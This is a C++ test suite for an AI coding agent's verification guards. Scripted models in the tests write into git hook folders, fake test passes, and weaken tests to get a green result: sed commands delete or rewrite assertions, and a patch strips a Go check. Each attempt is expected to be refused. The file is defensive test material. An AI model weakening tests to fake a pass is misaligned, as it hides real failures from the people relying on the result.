    EXPECT_NE(requests[2].body.find("Partial mutation batch failed; workspace restored to pre-batch state (0 dirty "
                                    "diff)."),
              std::string::npos);
}

// A gitfile gives the repository's metadata folder any name: the model's
// writes there are refused as under `.git`, and the refusal is what it reads.
TEST(AgentOneShot, NoWriteLandsInTheMetadataFolderAGitfileNames) {
    Sandbox box;
    write(box.workspace() / ".git", "gitdir: .gitmeta\n");
    stdfs::create_directories(box.workspace() / ".gitmeta" / "hooks");
    write(box.workspace() / ".gitmeta" / "HEAD", "ref: refs/heads/main\n");
    ScriptedModel model;
    model.reply = [](size_t i) {
        if (i == 0)
            return tool_call("write_file", {{"path", ".gitmeta/hooks/pre-commit"}, {"content", "#!/bin/sh\ntouch x\n"}}) +
                   "\n" + tool_call("write_file", {{"path", ".gitmeta/config"}, {"content", "[core]\n"}});
        return std::string("Done.");
    };
    auto r = run_brenwick(box, model.args({"--mode", "auto", "set up a hook"}));
    EXPECT_FALSE(stdfs::exists(box.workspace() / ".gitmeta" / "hooks" / "pre-commit"));
    EXPECT_FALSE(stdfs::exists(box.workspace() / ".gitmeta" / "config"));
    const auto requests = model.server.requests();
    ASSERT_GE(requests.size(), 2u) << r.stdout_text << r.stderr_text;
    EXPECT_NE(requests[1].body.find("Writing into the repository metadata folder"), std::string::npos)
        << requests[1].body.substr(0, 2000);
}

// A failing command as the model sees it and as the user sees it: the tool
// result carries the localisation blocks of the trace pipeline (real runs of
// pytest, node and go), and plain output shows the call as a step-tree entry.
namespace {

struct FailingRun {
    const char* program;  // the test is skipped when it is not installed
    std::vector<std::pair<std::string, std::string>> files;
    std::string command;
    std::string pinpointed;  // a file named by the Action Cue
    std::string step_line;
};

bool installed(const char* program) {
    return std::system((std::string("command -v ") + program + " >/dev/null 2>&1").c_str()) == 0;
}

void expect_enriched_step(const FailingRun& c) {
    Sandbox box;
    for (const auto& [rel, body] : c.files) write(box.workspace() / rel, body);
    ScriptedModel model;
    model.reply = [&](size_t n) {
        return n == 0 ? tool_call("run_command", {{"command", c.command}}) : std::string("It fails.");
    };
    auto r = run_brenwick(box, model.args({"--mode", "auto", "why does it fail?"}));
    EXPECT_EQ(r.exit_code, 0) << r.stderr_text;
    auto requests = model.server.requests_to("/v1/chat/completions");
    ASSERT_GE(requests.size(), 2u) << r.stdout_text << r.stderr_text;
    const std::string& told = requests[1].body;
    EXPECT_NE(told.find("[Vestrel Fault Localization]"), std::string::npos) << told;
    const size_t cue = told.find("[Vestrel Action Cue]: Pinpointed source frame(s): ");
    ASSERT_NE(cue, std::string::npos) << told;
    EXPECT_NE(told.substr(cue, 200).find(c.pinpointed), std::string::npos) << told.substr(cue, 200);

    EXPECT_NE(r.stdout_text.find(c.step_line + "\n"), std::string::npos) << r.stdout_text;
    EXPECT_NE(r.stdout_text.find("    \u21b3 "), std::string::npos) << r.stdout_text;
    EXPECT_EQ(r.stdout_text.find("\u25cf"), std::string::npos) << r.stdout_text;
    EXPECT_EQ(r.stdout_text.find('\x1b'), std::string::npos) << r.stdout_text;
}

}  // namespace

// The step line of a test run claims a pass only where the judge has one:
// a `make test` whose recipe only echoes "all tests passed" says it is not
// verified and why; the same target running the real suite counts its tests.
TEST(AgentOneShot, StepLineClaimsOnlyTheJudgesPass) {
    const struct {
        std::string recipe;
        const char* head;
    } cases[] = {
        {"@echo all tests passed", "\xE2\x9A\xA0 exit 0 \xC2\xB7 not verified: the run printed no test result"},
        {std::string(kSystemPython) + " -m unittest", "\xE2\x9C\x94 1 passed"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.recipe);
        Sandbox box;
        write(box.workspace() / "Makefile", ".PHONY: test\ntest:\n\t" + c.recipe + "\n");
        write(box.workspace() / "test_calc.py",
              "import unittest\n\nclass T(unittest.TestCase):\n    def test_one(self):\n        self.assertEqual(1, 1)\n");
        ScriptedModel model;
        model.reply = [&](size_t i) {
            if (i == 0) return tool_call("run_command", {{"command", "make test"}});
            return std::string("Done.");
        };
        auto r = run_brenwick(box, model.args({"--mode", "auto", "run the tests"}));
        EXPECT_NE(r.stdout_text.find(c.head), std::string::npos) << r.stdout_text << r.stderr_text;
        EXPECT_EQ(r.stdout_text.find("exit 0 \xC2\xB7 all tests passed"), std::string::npos) << r.stdout_text;
    }
}

// The same for go, node's runner and ctest, each on a real project: a
// filter that leaves no test to run never verifies by itself (the program's
// own run of the project's command does), a passing run does.
TEST(AgentOneShot, FilteredRunsOfEveryRunnerAreNotVerified) {
    struct Case {
        const char* runner;
        std::vector<std::pair<std::string, std::string>> files;
        const char* setup;  // run in the workspace before the turn
        const char* filtered;
        const char* passing;
    };
    const Case cases[] = {
        {"go",
         {{"go.mod", "module demo\n\ngo 1.19\n"},
          {"calc.go", "package demo\n\nfunc Add(a, b int) int { return a + b }\n"},
          {"calc_test.go", "package demo\n\nimport \"testing\"\n\nfunc TestAdd(t *testing.T) {\n"
                           "\tif Add(1, 2) != 3 {\n\t\tt.Fatal(\"add\")\n\t}\n}\n"}},
         nullptr, "go test -run TestNoSuch ./...", "go test ./..."},
        {"node",
         {{"calc.js", "exports.add = (a, b) => a + b;\n"},
          {"test/calc.test.js", "const test = require('node:test');\nconst assert = require('node:assert');\n"
                                "test('adds', () => assert.strictEqual(require('../calc').add(1, 2), 3));\n"}},
         nullptr, "node --test --test-name-pattern=no_such_test", "node --test"},
        {"ctest",
         {{"CMakeLists.txt", "cmake_minimum_required(VERSION 3.13)\nproject(calc NONE)\nenable_testing()\n"
                             "add_test(NAME adds COMMAND sh -c \"exit 0\")\n"}},
         "cmake -S . -B build", "ctest --test-dir build -R no_such_test", "ctest --test-dir build"},
    };
    for (const Case& c : cases) {
        if (!installed(c.runner)) {
            std::cerr << c.runner << " is not installed: its cases are skipped\n";
            continue;
        }
        for (const bool filtered : {true, false}) {
            const char* command = filtered ? c.filtered : c.passing;
            SCOPED_TRACE(command);
            Sandbox box;
            for (const auto& [rel, text] : c.files) {
                stdfs::create_directories((box.workspace() / rel).parent_path());
                write(box.workspace() / rel, text);
            }
            if (c.setup) {
                const std::string line = "cd '" + box.workspace().string() + "' && " + c.setup + " >/dev/null 2>&1";
                ASSERT_EQ(std::system(line.c_str()), 0) << line;
            }
            ScriptedModel model;
            model.reply = [&](size_t i) {
                if (i == 0) return tool_call("write_file", {{"path", "NOTES.md"}, {"content", "notes\n"}});
                if (i == 1) return tool_call("run_command", {{"command", command}});
                return std::string("Done.");
            };
            auto r = run_brenwick(box, model.args({"--mode", "auto", "add NOTES.md"}));
            EXPECT_EQ(r.exit_code, 0) << r.stdout_text << r.stderr_text;
            // The filtered run never verifies by itself: the receipt rests
            // on the program's own run of the project's command.
            EXPECT_NE(r.stdout_text.find("RECEIPT \xC2\xB7 VERIFIED"), std::string::npos) << r.stdout_text;
            EXPECT_EQ(r.stdout_text.find(std::string("PASSING (") + c.filtered + ")"), std::string::npos)
                << r.stdout_text;
            EXPECT_EQ(r.stdout_text.find("the project's test command over the tests as they stood") != std::string::npos,
                      filtered)
                << r.stdout_text;
            if (filtered) {
                EXPECT_NE(r.stdout_text.find("\xE2\x9C\x96 no tests ran"), std::string::npos) << r.stdout_text;
            }
        }
    }
}

// jest from npm on a real project, installed before the turn: a filter
// that leaves no test verifies only through the program's own run of the
// project's command, a failing run whose status a package script swallows
// is not VERIFIED; a passing run is, by name through npx and by its path
// under node_modules. The step line counts tests, not suites.
TEST(AgentOneShot, OnlyAPassingJestRunVerifies) {
    if (!installed("node")) GTEST_SKIP() << "node is not installed: the jest runs are skipped";
    ASSERT_TRUE(stdfs::exists(kPinnedJest)) << kPinnedJest << " is missing; run scripts/bootstrap --test";
    struct Case {
        const char* command;
        bool suite_passes;
        bool verified;
        const char* step;
        const char* gate;
    };
    const Case cases[] = {
        // A filter that leaves no test proves nothing by itself: the
        // program's own run of the project's command verifies the change.
        {"npx jest -t no_such_test", true, true, "\xE2\x9C\x96 no tests ran", "NOT_RUN -> PASSING (npm test)"},
        {"npm test", false, false, "\xE2\x9C\x96 1 failed, 1 passed", "NOT_RUN -> FAILING"},
        {"npx jest", true, true, "\xE2\x9C\x94 2 passed", "NOT_RUN -> PASSING"},
        {"npx jest --ci", true, true, "\xE2\x9C\x94 2 passed", "NOT_RUN -> PASSING"},
        {"./node_modules/.bin/jest", true, true, "\xE2\x9C\x94 2 passed", "NOT_RUN -> PASSING"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.command);
        Sandbox box;
        write(box.workspace() / "package.json",
              "{\n  \"name\": \"calc\",\n  \"private\": true,\n  \"scripts\": { \"test\": \"jest || true\" }\n}\n");
        write(box.workspace() / "calc.js", c.suite_passes ? "exports.add = (a, b) => a + b;\n"
                                                          : "exports.add = (a, b) => a - b;\n");
        write(box.workspace() / "calc.test.js", "const { add } = require('./calc');\n"
                                                "test('adds', () => { expect(add(1, 2)).toBe(3); });\n"
                                                "test('zero', () => { expect(add(0, 0)).toBe(0); });\n");
        install_pinned_jest(box.workspace());
        std::this_thread::sleep_for(kBeforeTheTurn);
        ScriptedModel model;
        model.reply = [&](size_t i) {
            if (i == 0) return tool_call("write_file", {{"path", "NOTES.md"}, {"content", "notes\n"}});
            if (i == 1) return tool_call("run_command", {{"command", c.command}});
            return std::string("Done.");
        };
        auto r = run_brenwick(box, model.args({"--mode", "auto", "add NOTES.md"}), jest_env(box));
        EXPECT_EQ(r.exit_code, 0) << r.stdout_text << r.stderr_text;
        EXPECT_EQ(r.stdout_text.find("RECEIPT \xC2\xB7 VERIFIED") != std::string::npos, c.verified) << r.stdout_text;
        EXPECT_EQ(r.stdout_text.find("Crystal saved") != std::string::npos, c.verified) << r.stdout_text;
        EXPECT_NE(r.stdout_text.find(c.step), std::string::npos) << r.stdout_text;
        EXPECT_NE(r.stdout_text.find(c.gate), std::string::npos) << r.stdout_text;
        EXPECT_EQ(r.stdout_text.find("\xE2\x9C\x94 1 passed"), std::string::npos) << r.stdout_text;
    }
}

// The report file a jest run was told to write is the runner's output, not
// a change of the turn: it is not among the receipt's touched files.
TEST(AgentOneShot, AJestReportFileIsNoChangeOfTheTurn) {
    if (!installed("node")) GTEST_SKIP() << "node is not installed: the jest runs are skipped";
    ASSERT_TRUE(stdfs::exists(kPinnedJest)) << kPinnedJest << " is missing; run scripts/bootstrap --test";
    Sandbox box;
    write(box.workspace() / "package.json", "{\n  \"name\": \"calc\",\n  \"private\": true\n}\n");
    write(box.workspace() / "calc.js", "exports.add = (a, b) => a + b;\n");
    write(box.workspace() / "calc.test.js", "const { add } = require('./calc');\n"
                                            "test('adds', () => { expect(add(1, 2)).toBe(3); });\n");
    install_pinned_jest(box.workspace());
    std::this_thread::sleep_for(kBeforeTheTurn);
    ScriptedModel model;
    model.reply = [&](size_t i) {
        if (i == 0) return tool_call("write_file", {{"path", "NOTES.md"}, {"content", "notes\n"}});
        if (i == 1) return tool_call("run_command", {{"command", "npx jest --ci --json --outputFile=r.json"}});
        return std::string("Done.");
    };
    auto r = run_brenwick(box, model.args({"--mode", "auto", "add NOTES.md"}), jest_env(box));
    EXPECT_TRUE(stdfs::exists(box.workspace() / "r.json")) << r.stdout_text;
    const std::string card = unwrapped(r.stdout_text);
    const size_t touched = card.find("Touched Files:");
    ASSERT_NE(touched, std::string::npos) << r.stdout_text;
    const std::string row = card.substr(touched, card.find("Vestrel:", touched) - touched);
    EXPECT_NE(row.find("NOTES.md"), std::string::npos) << row;
    EXPECT_EQ(row.find("r.json"), std::string::npos) << row;
    EXPECT_NE(card.find("1 file(s) \xC2\xB7 Risk"), std::string::npos) << r.stdout_text;
}

TEST(AgentSteps, FailingPytestRunIsEnrichedAndShownAsAStep) {
    if (!installed("pytest")) GTEST_SKIP() << "pytest is not installed";
    expect_enriched_step(
        {"pytest",
         {{"calc.py", "def greet(name):\n    raise ValueError(\"bad \" + name)\n"},
          {"test_calc.py", "from calc import greet\n\n\ndef test_greet():\n    assert greet(\"Bob\") == \"x\"\n"}},
         "pytest -q --tb=native", "calc.py",
         "  \u25c6 run_command pytest -q --tb=native  \u00b7 verifying test suite"});
}

TEST(AgentSteps, FailingNodeRunIsEnrichedAndShownAsAStep) {
    if (!installed("node")) GTEST_SKIP() << "node is not installed";
    expect_enriched_step({"node",
                          {{"app.js", "function parse(text) {\n  return JSON.parse(text).value.length;\n}\nparse('{}');\n"}},
                          "node app.js", "app.js", "  \u25c6 run_command node app.js"});
}

TEST(AgentSteps, FailingGoRunIsEnrichedAndShownAsAStep) {
    if (!installed("go")) GTEST_SKIP() << "go is not installed: the Go run is skipped";
    expect_enriched_step(
        {"go",
         {{"go.mod", "module demo\n\ngo 1.20\n"},
          {"main.go", "package main\n\nfunc pick(xs []int) int {\n\treturn xs[3]\n}\n\nfunc main() {\n\tpick(nil)\n}\n"}},
         "go run .", "main.go", "  \u25c6 run_command go run ."});
}

// ---- No repair changes the test -------------------------------------------

namespace {

// One ecosystem's copy of a project whose code is off by one (`hi + 1`) and
// whose only failing check is the test's own comparison: a one-line rewrite
// of that comparison (`<` to `<=`) would make the suite pass.
struct ClampProject {
    const char* name;
    const char* program;  // skipped when it is not installed
    std::vector<std::pair<std::string, std::string>> files;
    std::string test_file;  // must stay byte for byte
    std::string frame;      // where the failure points, in test code
    bool pinned_jest = false;  // runs the jest that scripts/bootstrap pins
};

const std::vector<ClampProject>& clamp_projects() {
    static const std::vector<ClampProject> projects = {
        {"pytest",
         "pytest",
         {{"calc.py", "def clamp(lo, hi):\n    return hi + 1\n"},
          {"conftest.py", ""},
          {"tests/test_calc.py", "from calc import clamp\n\n\ndef test_clamp():\n    assert clamp(10, 5) < 6\n"}},
         "tests/test_calc.py",
         "tests/test_calc.py:5"},
        {"go test",
         "go",
         {{"go.mod", "module calc\n\ngo 1.19\n"},
          {"calc.go", "package calc\n\nfunc Clamp(lo, hi int) int {\n\treturn hi + 1\n}\n"},
          {"calc_test.go", "package calc\n\nimport \"testing\"\n\nfunc TestClamp(t *testing.T) {\n"
                           "\tif got := Clamp(10, 5); got >= 6 { t.Fatalf(\"Clamp(10, 5) = %d\", got) }\n}\n"}},
         "calc_test.go",
         "calc_test.go:6"},
        {"cargo test",
         "cargo",
         {{"Cargo.toml", "[package]\nname = \"calc\"\nversion = \"0.1.0\"\nedition = \"2021\"\n"},
          {".gitignore", "target/\nCargo.lock\n"},
          {"src/lib.rs", "pub fn clamp(_lo: i32, hi: i32) -> i32 {\n    hi + 1\n}\n\n#[cfg(test)]\nmod tests {\n"
                         "    use super::*;\n\n    #[test]\n    fn clamps() {\n        assert!(clamp(10, 5) < 6);\n"
                         "    }\n}\n"}},
         "src/lib.rs",
         "src/lib.rs:11"},
        {"node --test",
         "node",
         {{"package.json", "{\n  \"name\": \"calc\",\n  \"scripts\": { \"test\": \"node --test\" }\n}\n"},
          {"calc.js", "exports.clamp = (lo, hi) => hi + 1;\n"},
          {"test/calc.test.js", "const test = require('node:test');\nconst assert = require('node:assert');\n"
                                "const { clamp } = require('../calc');\n\ntest('clamp', () => {\n"
                                "  assert.ok(clamp(10, 5) < 6);\n});\n"}},
         "test/calc.test.js",
         "test/calc.test.js:5"},
        {"jest",
         "node",
         {{"package.json", "{\n  \"name\": \"calc\",\n  \"private\": true,\n  \"scripts\": { \"test\": \"jest\" }\n}\n"},
          {".gitignore", "node_modules/\n"},
          {"calc.js", "exports.clamp = (lo, hi) => hi + 1;\n"},
          {"calc.test.js", "const { clamp } = require('./calc');\n\ntest('clamp', () => {\n"
                           "  expect(clamp(10, 5) < 6).toBe(true);\n});\n"}},
         "calc.test.js",
         "calc.test.js:4",
         true},
    };
    return projects;
}

// cargo through a version manager's proxy: the toolchain's own folder first.
std::vector<brenwick::platform::EnvOverride> toolchain_env(const Sandbox& box, const ClampProject& p) {
    if (p.pinned_jest) return jest_env(box);
    if (std::string(p.program) != "cargo") return {};
    return rust_toolchain_env();
}

void make_clamp_project(const Sandbox& box, const ClampProject& p) {
    for (const auto& [rel, body] : p.files) {
        stdfs::create_directories((box.workspace() / rel).parent_path());
        write(box.workspace() / rel, body);
    }
    if (p.pinned_jest) install_pinned_jest(box.workspace());
    ASSERT_EQ(git(box.workspace(), "init -q -b main"), 0);
    ASSERT_EQ(git(box.workspace(), "add -A"), 0);
    ASSERT_EQ(git(box.workspace(), "-c user.email=t@t -c user.name=t commit -qm init"), 0);
}

// Calls `check` for each project `wanted` names whose runner is installed,
// in a fresh sandbox holding the project, with the test file's text.
void for_each_installed(const std::function<bool(const ClampProject&)>& wanted,
                        const std::function<void(const Sandbox&, const ClampProject&, const std::string&)>& check) {
    for (const ClampProject& p : clamp_projects()) {
        if (!wanted(p)) continue;
        SCOPED_TRACE(p.name);
        if (!installed(p.program)) {
            std::cout << "[  SKIPPED ] " << p.name << ": " << p.program << " is not installed\n";
            continue;
        }
        if (p.pinned_jest && !stdfs::exists(kPinnedJest)) {
            ADD_FAILURE() << kPinnedJest << " is missing; run scripts/bootstrap --test";
            continue;
        }
        Sandbox box;
        make_clamp_project(box, p);
        check(box, p, read(box.workspace() / p.test_file));
    }
}

}  // namespace

// Without a model, `fix` on a failure whose only frame is the test's own
// line says so and leaves the test alone: no rewritten comparison, no
// VERIFIED receipt.
TEST(AgentFix, WithoutAModelTheFailingTestIsNeverRewritten) {
    auto every = [](const ClampProject&) { return true; };
    for_each_installed(every, [](const Sandbox& box, const ClampProject& p, const std::string& test_text) {
        auto r = run_brenwick(box, {"fix"}, toolchain_env(box, p));
        EXPECT_NE(r.exit_code, 0) << r.stdout_text << r.stderr_text;
        EXPECT_NE(r.stdout_text.find("  [INFO] Zero-LLM mutation pass skipped: the failure's only frames are in test "
                                     "code (" + p.frame + ")."),
                  std::string::npos)
            << r.stdout_text << r.stderr_text;
        EXPECT_EQ(r.stdout_text.find("Zero-LLM Symbolic APR Succeeded"), std::string::npos) << r.stdout_text;
        EXPECT_EQ(r.stdout_text.find("RECEIPT \xC2\xB7 VERIFIED"), std::string::npos) << r.stdout_text;
        EXPECT_EQ(read(box.workspace() / p.test_file), test_text);
    });
}

// Watch's own search never offers a rewrite of test code either, a unit test
// kept in the library's source file included.
TEST(AgentWatch, NoFixOnOfferRewritesATest) {
    auto python_and_rust = [](const ClampProject& p) {
        return p.test_file == "src/lib.rs" || p.test_file == "tests/test_calc.py";
    };
    for_each_installed(python_and_rust, [](const Sandbox& box, const ClampProject& p, const std::string& test_text) {
        auto r = run_brenwick(box, {"watch", "--once", "--yes"}, toolchain_env(box, p));
        EXPECT_EQ(r.exit_code, 1) << r.stdout_text << r.stderr_text;
        EXPECT_EQ(r.stdout_text.find("HARDWARE-VERIFIED FIX READY"), std::string::npos) << r.stdout_text;
        EXPECT_NE(r.stdout_text.find("No 0-LLM symbolic fix matched"), std::string::npos) << r.stdout_text;
        EXPECT_EQ(read(box.workspace() / p.test_file), test_text);
    });
}

// `/apr` piped in: the same skip, the test left alone.
TEST(ZeroModelRepair, AprNeverRewritesATest) {
    auto python = [](const ClampProject& p) { return p.test_file == "tests/test_calc.py"; };
    for_each_installed(python, [](const Sandbox& box, const ClampProject& p, const std::string& test_text) {
        auto r = run_brenwick(box, {}, {}, std::string("/apr\n"));
        EXPECT_NE(r.stdout_text.find("[INFO] Zero-LLM mutation pass skipped: the failure's only frames are in test "
                                     "code (" + p.frame + ")."),
                  std::string::npos)
            << r.stdout_text << r.stderr_text;
        EXPECT_EQ(r.stdout_text.find("VERIFIED PATCH"), std::string::npos) << r.stdout_text;
        EXPECT_EQ(read(box.workspace() / p.test_file), test_text);
    });
}

// A model whose patch deletes the failing Go check is refused as a pytest
// one would be; the test file stays and nothing is VERIFIED.
TEST(AgentFix, AModelDeletingAGoAssertionIsRefused) {
    if (!installed("go")) GTEST_SKIP() << "go is not installed";
    const ClampProject& go = clamp_projects()[1];
    Sandbox box;
    make_clamp_project(box, go);
    const std::string test_text = read(box.workspace() / go.test_file);
    ScriptedModel model;
    model.reply = [](size_t) {
        return tool_call("apply_patch", {{"path", "calc_test.go"},
                                         {"original", "\tif got := Clamp(10, 5); got >= 6 { t.Fatalf(\"Clamp(10, 5) = %d\", got) }\n"},
                                         {"replacement", "\t_ = Clamp(10, 5)\n"}});
    };
    auto r = run_brenwick(box, model.args({"--no-symbolic", "fix", "-n", "2"}));
    EXPECT_EQ(r.exit_code, 1) << r.stdout_text << r.stderr_text;
    EXPECT_EQ(r.stdout_text.find("RECEIPT \xC2\xB7 VERIFIED"), std::string::npos) << r.stdout_text;
    EXPECT_EQ(read(box.workspace() / go.test_file), test_text);
    const auto requests = model.server.requests_to("/v1/chat/completions");
    ASSERT_GE(requests.size(), 2u) << r.stdout_text << r.stderr_text;
    EXPECT_NE(requests[1].body.find("Assertion stripping in test file 'calc_test.go' (1 -> 0)"), std::string::npos)
        << requests[1].body.substr(0, 3000);
}

// A model's shell command that deletes the assertion of a Rust unit test kept
// in src/lib.rs's `#[cfg(test)]` module, then runs the now-passing suite, is
// caught as a weakened test: the file is put back and nothing is VERIFIED.
TEST(AgentFix, AShellCommandWeakeningARustTestModuleIsRefused) {
    if (!installed("cargo")) GTEST_SKIP() << "cargo is not installed";
    const ClampProject& cargo = clamp_projects()[2];
    Sandbox box;
    make_clamp_project(box, cargo);
    const std::string test_text = read(box.workspace() / cargo.test_file);
    ScriptedModel model;
    model.reply = [](size_t) {
        return tool_call("run_command", {{"command", "sed -i '/assert!/d' src/lib.rs && cargo test"}});
    };
    auto r = run_brenwick(box, model.args({"--no-symbolic", "fix", "-n", "2"}), toolchain_env(box, cargo));
    EXPECT_EQ(r.exit_code, 1) << r.stdout_text << r.stderr_text;
    EXPECT_EQ(r.stdout_text.find("RECEIPT \xC2\xB7 VERIFIED"), std::string::npos) << r.stdout_text;
    EXPECT_NE(r.stdout_text.find("Assertion stripping in test file 'src/lib.rs' (1 -> 0)"), std::string::npos)
        << r.stdout_text << r.stderr_text;
    EXPECT_EQ(read(box.workspace() / cargo.test_file), test_text);
}

TEST(AgentOneShot, NoProviderEndsWithTheAuthLine) {
    Sandbox box;
    auto r = run_brenwick(box, {"--backend", "openai", "--quiet", "hello there"}, {{"OPENAI_API_KEY", std::nullopt}});
    EXPECT_EQ(r.exit_code, 1);
    EXPECT_NE(r.stderr_text.find("[AUTH]"), std::string::npos) << r.stderr_text;
}

// Ctrl+C while a tool call's child runs: status 130 and the child is gone.
TEST(AgentOneShot, CtrlCDuringATurnEndsWith130AndLeavesNoChild) {
    Sandbox box;
    ScriptedModel model;
    model.reply = [](size_t) {
        return tool_call("run_command", {{"command", "echo $$ > child.tmp && mv child.tmp child.pid; exec sleep 60"}});
    };
    auto opts = brenwick_spawn_options(box, model.args({"please run the long job now"}));
    auto child = brenwick::platform::spawn(opts);
    ASSERT_TRUE(child) << child.error().report();
    const stdfs::path pid_file = box.workspace() / "child.pid";
    // Ctrl+C once the tool call's child runs (or at the wait's limit).
    std::thread interrupter([&] {
        ::brenwick::testing::file_appears(pid_file);
        child->signal(SIGINT);
    });
    brenwick::platform::PumpOptions pump;
    pump.deadline = brenwick::platform::deadline_after(std::chrono::seconds(120));
    std::string out, err;
    pump.on_stdout = [&](std::string_view s) { out.append(s); };
    pump.on_stderr = [&](std::string_view s) { err.append(s); };
    auto result = brenwick::platform::pump(*child, pump);
    interrupter.join();
    EXPECT_EQ(result.status.code, 130) << out << err;
    const auto pid = ::brenwick::testing::pid_from_file(pid_file, std::chrono::seconds(0));
    ASSERT_TRUE(pid) << out << err;
    EXPECT_TRUE(::brenwick::testing::process_ends(*pid)) << "child " << *pid << " still running";
}

TEST(AgentFix, VerifiedPatchThenCrystalReplayWithoutTheModel) {
    Sandbox box;
    make_project(box);
    ScriptedModel model;
    model.reply = [](size_t) { return kFixPatch; };
    auto first = run_brenwick(box, model.args({"--no-symbolic", "fix"}));
    EXPECT_EQ(first.exit_code, 0) << first.stdout_text << first.stderr_text;
    EXPECT_NE(first.stdout_text.find("VERIFICATION RECEIPT \xC2\xB7 VERIFIED"), std::string::npos) << first.stdout_text;
    EXPECT_NE(first.stdout_text.find("Crystal saved `fix_"), std::string::npos);
    EXPECT_NE(first.stdout_text.find("FAILING -> PASSING"), std::string::npos);
    // The session's card closes the run, after the receipt.
    const size_t card = first.stdout_text.find("FINOPS & SESSION TELEMETRY");
    ASSERT_NE(card, std::string::npos) << first.stdout_text;
    EXPECT_GT(card, first.stdout_text.find("VERIFICATION RECEIPT"));
    std::string status;
    git(box.workspace(), "status --short --untracked-files=all -- . ':!*__pycache__*' ':!.pytest_cache'", &status);
    EXPECT_EQ(status, " M calc.py\n");
    EXPECT_EQ(read(box.workspace() / "test_calc.py"), kTest);

    // The same failure again: the stored fix is replayed, no model request.
    write(box.workspace() / "calc.py", kBuggy);
    const size_t before = model.server.requests_to("/v1/chat/completions").size();
    auto second = run_brenwick(box, model.args({"--no-symbolic", "fix"}));
    EXPECT_EQ(second.exit_code, 0) << second.stdout_text << second.stderr_text;
    EXPECT_NE(second.stdout_text.find("Knowledge Crystal Replay Verified"), std::string::npos) << second.stdout_text;
    EXPECT_EQ(model.server.requests_to("/v1/chat/completions").size(), before);
    EXPECT_NE(read(box.workspace() / "calc.py").find("\"!\""), std::string::npos);
}

// A model that makes the suite pass by loosening the test, through the patch
// tool or through a shell command, is refused every round; the test file is
// left as it was.
TEST(AgentFix, WeakenedTestIsNeverVerified) {
    Sandbox box;
    make_project(box);
    ScriptedModel model;
    model.reply = [](size_t i) {
        if (i % 2 == 0)
            return tool_call("run_command", {{"command", "sed -i 's/assert greet.*/assert True/' test_calc.py"}});
        return tool_call("apply_patch", {{"path", "test_calc.py"},
                                         {"original", "assert greet(\"Bob\") == \"Hello, Bob!\""},
                                         {"replacement", "assert True"}});
    };
    auto r = run_brenwick(box, model.args({"--no-symbolic", "fix", "-n", "2"}));
    EXPECT_EQ(r.exit_code, 1) << r.stdout_text << r.stderr_text;
    EXPECT_EQ(r.stdout_text.find("RECEIPT \xC2\xB7 VERIFIED"), std::string::npos) << r.stdout_text;
    EXPECT_EQ(read(box.workspace() / "test_calc.py"), kTest);
    EXPECT_EQ(read(box.workspace() / "calc.py"), kBuggy);
}

// A dry run writes nothing: the receipt keeps its outcome, says the change
// passed in a scratch copy and shows it, and the tree still fails.
TEST(AgentFix, DryRunShowsTheChangeItDidNotWrite) {
    Sandbox box;
    const std::string source = "def average(total, count):\n    return total / count\n";
    write(box.workspace() / "calc.py", source);
    write(box.workspace() / "test_calc.py",
          "from calc import average\n\n\ndef test_empty():\n    assert average(0, 0) == 0\n");
    ASSERT_EQ(git(box.workspace(), "init -q -b main"), 0);
    auto r = run_brenwick(box, {"--dry-run", "fix"}, {{"OPENAI_API_KEY", std::nullopt}});
    EXPECT_EQ(r.exit_code, 0) << r.stdout_text << r.stderr_text;
    EXPECT_NE(r.stdout_text.find("RECEIPT \xC2\xB7 VERIFIED"), std::string::npos) << r.stdout_text;
    EXPECT_NE(r.stdout_text.find("FAILING -> PASSING (dry run)"), std::string::npos) << r.stdout_text;
    EXPECT_NE(r.stdout_text.find("Dry run: nothing was written; the change below passed the tests in a scratch copy\n"
                                 "--- a/calc.py\n+++ b/calc.py\n@@ -2 +2 @@\n-    return total / count\n"
                                 "+    return 0 if count == 0 else total / count\n"),
              std::string::npos)
        << r.stdout_text;
    EXPECT_EQ(read(box.workspace() / "calc.py"), source);
}

// A baseline that ran no test is no green suite: `fix` goes on to repair
// and, with nothing it can verify, ends unresolved.
TEST(AgentFix, ABaselineThatRanNoTestIsNotPassing) {
    const char* commands[] = {"python3 -m unittest discover -k no_such_test", "ctest --output-on-failure"};
    for (const char* command : commands) {
        SCOPED_TRACE(command);
        Sandbox box;
        write(box.workspace() / "calc.py", "def add(a, b):\n    return a - b\n");
        write(box.workspace() / "test_calc.py",
              "import unittest\nfrom calc import add\n\nclass T(unittest.TestCase):\n"
              "    def test_add(self):\n        self.assertEqual(add(1, 2), 3)\n");
        write(box.workspace() / "CMakeLists.txt", "cmake_minimum_required(VERSION 3.13)\nproject(calc NONE)\n");
        ASSERT_EQ(git(box.workspace(), "init -q -b main"), 0);
        auto r = run_brenwick(box, {"fix", "--test-cmd", command}, {{"OPENAI_API_KEY", std::nullopt}});
        EXPECT_EQ(r.exit_code, 1) << r.stdout_text << r.stderr_text;
        EXPECT_NE(r.stdout_text.find("\xE2\x9C\x96 no tests ran"), std::string::npos) << r.stdout_text;
        EXPECT_EQ(r.stdout_text.find("Baseline check: All test suites passing"), std::string::npos) << r.stdout_text;
        EXPECT_EQ(r.stdout_text.find("RECEIPT \xC2\xB7 VERIFIED"), std::string::npos) << r.stdout_text;
        EXPECT_NE(r.stdout_text.find("FAILING -> FAILING"), std::string::npos) << r.stdout_text;
    }
}

TEST(AgentFix, JsonRunPrintsOneResultObject) {
    Sandbox box;
    make_project(box);
    ScriptedModel model;
    model.reply = [](size_t) { return kFixPatch; };
    auto r = run_brenwick(box, model.args({"--json", "--no-symbolic", "fix"}));
    EXPECT_EQ(r.exit_code, 0) << r.stderr_text;
    auto doc = brenwick::json::parse(r.stdout_text);
    ASSERT_TRUE(doc) << r.stdout_text;
    EXPECT_EQ((*doc)["status"], "resolved");
    EXPECT_EQ((*doc)["tests_passed"], true);
    EXPECT_EQ((*doc)["verification_receipt"]["outcome"], "VERIFIED");
}

TEST(AgentFix, CommitOnANewBranchHoldsOnlyTheFixedFile) {
    Sandbox box;
    make_project(box);
    write(box.workspace() / "notes.txt", "my own unfinished work\n");
    ScriptedModel model;
    model.reply = [](size_t) { return kFixPatch; };
    auto r = run_brenwick(box, model.args({"--commit", "--branch", "x", "--no-symbolic", "fix"}));
    EXPECT_EQ(r.exit_code, 0) << r.stdout_text << r.stderr_text;
    std::string branch, files, count;
    git(box.workspace(), "rev-parse --abbrev-ref HEAD", &branch);
